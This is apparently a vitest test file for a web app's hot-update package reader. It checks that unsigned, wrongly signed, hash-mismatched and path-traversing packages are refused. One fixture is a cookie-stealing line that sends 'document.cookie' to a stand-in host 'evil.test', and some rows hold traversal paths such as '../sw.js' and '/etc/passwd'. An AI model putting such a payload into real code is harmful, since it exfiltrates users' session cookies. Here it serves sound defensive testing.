/*
 * Builds small zip packages in memory, signs them with key pairs generated for the run, and checks
 * which ones `readPackage` accepts and with what message it refuses the others. `pack` yields a
 * valid package by default, and its options spoil chosen parts of it. The tables pass functions
 * that build the archive rather than finished bytes, so each archive is made inside its own test.
 * A last table checks `isAppPath` directly.
 */
import { createHash, generateKeyPairSync, sign, type KeyObject } from 'node:crypto';
import { strToU8, zipSync } from 'fflate';
import { describe, expect, it } from 'vitest';
import { isAppPath, PackageRefused, readPackage } from './package';

const hex = (b: Uint8Array) => createHash('sha256').update(b).digest('hex');
const files = { 'index.html': strToU8('<!doctype html><meta name="velmora-version" content="116">'), 'assets/app.js': strToU8('console.log(1)') };

const keyPair = () => generateKeyPairSync('ec', { namedCurve: 'P-256' });
const shop = keyPair();
/**
 * Same curve as the shop's key, so a signature made with it is well formed and can fail only at
 * verification.
 */
const stranger = keyPair();
/**
 * Base64 of the DER-encoded SPKI key, the form `checkSignature` decodes and imports.
 */
const publicKeyOf = (key: KeyObject) => key.export({ type: 'spki', format: 'der' }).toString('base64');
const shopKey = publicKeyOf(shop.publicKey);
// The form the shop signs in: raw r‖s, base64.
const signatureOf = (bytes: Uint8Array, key: KeyObject = shop.privateKey) => strToU8(sign('sha256', bytes, { key, dsaEncoding: 'ieee-p1363' }).toString('base64'));

interface PackOptions {
  manifest?: (m: Record<string, unknown>) => void;
  /** Archive entries beside the listed files, or in their place. */
  extra?: Record<string, Uint8Array>;
  drop?: string;
  /** What stands in `manifest.sig`: the shop's signature of the manifest by default; null for none. */
  signature?: ((manifest: Uint8Array) => Uint8Array) | null;
}

/** A package of the given files, signed by the shop unless told otherwise. */
function pack(options: PackOptions = {}) {
  // Hashes come from `files`, not from `extra`: a test that replaces a file must also update its
  // hash here, or the package fails the hash comparison.
  const listed: Record<string, string> = Object.fromEntries(Object.entries(files).map(([p, b]) => [p, hex(b)]));
  const manifest: Record<string, unknown> = { versionCode: 116, versionName: '1.0.2', files: listed };
  // Runs before the manifest is serialised, so the default signature covers whatever the callback
  // changed and the package gets past the signature check.
  options.manifest?.(manifest);
  const manifestBytes = strToU8(JSON.stringify(manifest));
  // Later spreads win: `extra` can replace a listed file, but cannot replace the manifest.
  const entries: Record<string, Uint8Array> = { ...files, ...options.extra, 'manifest.json': manifestBytes };
  // Compared with `undefined` rather than defaulted with `??`, because null has its own meaning
  // here: leave the signature out.
  const signature = options.signature === undefined ? signatureOf : options.signature;
  if (signature) entries['manifest.sig'] = signature(manifestBytes);
  // Removed last, so a dropped file is still listed in the signed manifest.
  if (options.drop) delete entries[options.drop];
  return zipSync(entries);
}

/**
 * Returns the manifest's own object, not a copy, so assigning to it or deleting from it changes
 * what `pack` serialises.
 */
const listed = (m: Record<string, unknown>) => m.files as Record<string, string>;

describe('a hot-update package', () => {
  it('is read whole when its manifest is signed by the shop and every listed file is there with its hash', async () => {
    const pkg = await readPackage(pack(), shopKey);
    expect(pkg.manifest).toMatchObject({ versionCode: 116, versionName: '1.0.2' });
    // The signature is checked, never installed as a file of the app.
    expect([...pkg.files.keys()].sort()).toEqual(['assets/app.js', 'index.html']);
  });

  // The rows using this content also list its real hash, so the hashes agree and only the
  // signature check can refuse them.
  const altered = strToU8('console.log(1);fetch("https://evil.test/?c="+document.cookie)');

  it.each([
    [
      'files and manifest rewritten to agree, the old signature kept',
      () => {
        // The shop's signature of the original manifest, put beside the rewritten one.
        const original = strToU8(JSON.stringify({ versionCode: 116, versionName: '1.0.2', files: Object.fromEntries(Object.entries(files).map(([p, b]) => [p, hex(b)])) }));
        // The callback ignores the bytes it is given and signs `original`, whose keys are in the
        // order `pack` writes them, so this is a genuine shop signature for different bytes.
        return pack({ extra: { 'assets/app.js': altered }, manifest: (m) => (listed(m)['assets/app.js'] = hex(altered)), signature: () => signatureOf(original) });
      },
      shopKey,
    ],
    ['no signature', () => pack({ signature: null }), shopKey],
    ['signed by another key', () => pack({ extra: { 'assets/app.js': altered }, manifest: (m) => (listed(m)['assets/app.js'] = hex(altered)), signature: (b) => signatureOf(b, stranger.privateKey) }), shopKey],
    ['a signature that is not base64', () => pack({ signature: () => strToU8('not a signature!') }), shopKey],
    ['a signature of other bytes', () => pack({ signature: () => signatureOf(strToU8('{}')) }), shopKey],
    ['no update key in this build', () => pack(), ''],
    ['an update key that cannot be imported', () => pack(), btoa('not a key')],
  ])('is refused unless the shop signed it: %s', async (_name, make, key) => {
    await expect(readPackage(make(), key)).rejects.toThrow(/signed|update key/);
  });

  // The message pattern shows which check refused the package. For example, 64 zeros pass the hash
  // format test in `readManifest`, so that row reaches the comparison with the file's real hash.
  it.each([
    ['not an archive', () => strToU8('<html>502 Bad Gateway</html>'), /not an archive/],
    ['an archive cut off half-way', () => pack().slice(0, 60), /not an archive/],
    ['a file whose hash does not match', () => pack({ manifest: (m) => (listed(m)['assets/app.js'] = '0'.repeat(64)) }), /does not match/],
    ['a listed file missing', () => pack({ drop: 'assets/app.js' }), /missing/],
    ['no manifest', () => zipSync(files), /no manifest/],
    ['a version code that is not a number', () => pack({ manifest: (m) => (m.versionCode = '116a') }), /version code/],
    ['no index.html', () => pack({ manifest: (m) => delete listed(m)['index.html'] }), /no index.html/],
    ['a file the manifest does not list', () => pack({ extra: { 'assets/evil.js': strToU8('x') } }), /does not list/],
    ['a path that climbs out of the app', () => pack({ extra: { '../evil.js': strToU8('x') }, manifest: (m) => (listed(m)['../evil.js'] = hex(strToU8('x'))) }), /outside the app/],
    ['the signature listed as a file of the app', () => pack({ manifest: (m) => (listed(m)['manifest.sig'] = '0'.repeat(64)) }), /outside the app/],
  ])('is refused even when signed: %s', async (_name, make, reason) => {
    // The package is read once, and both expectations look at the same rejection.
    const refusal = readPackage(make(), shopKey);
    await expect(refusal).rejects.toBeInstanceOf(PackageRefused);
    await expect(refusal).rejects.toThrow(reason);
  });

  // The encoded dots are refused because `%` is not an allowed character; nothing is decoded
  // first.
  it.each([
    ['index.html', true],
    ['assets/index-AB12.js', true],
    ['../sw.js', false],
    ['assets/../../x', false],
    ['/etc/passwd', false],
    ['assets\\x.js', false],
    ['assets//x.js', false],
    ['assets/%2e%2e/x', false],
  ])('%s is a path inside the app: %s', (path, inside) => {
    expect(isAppPath(path)).toBe(inside);
  });
});
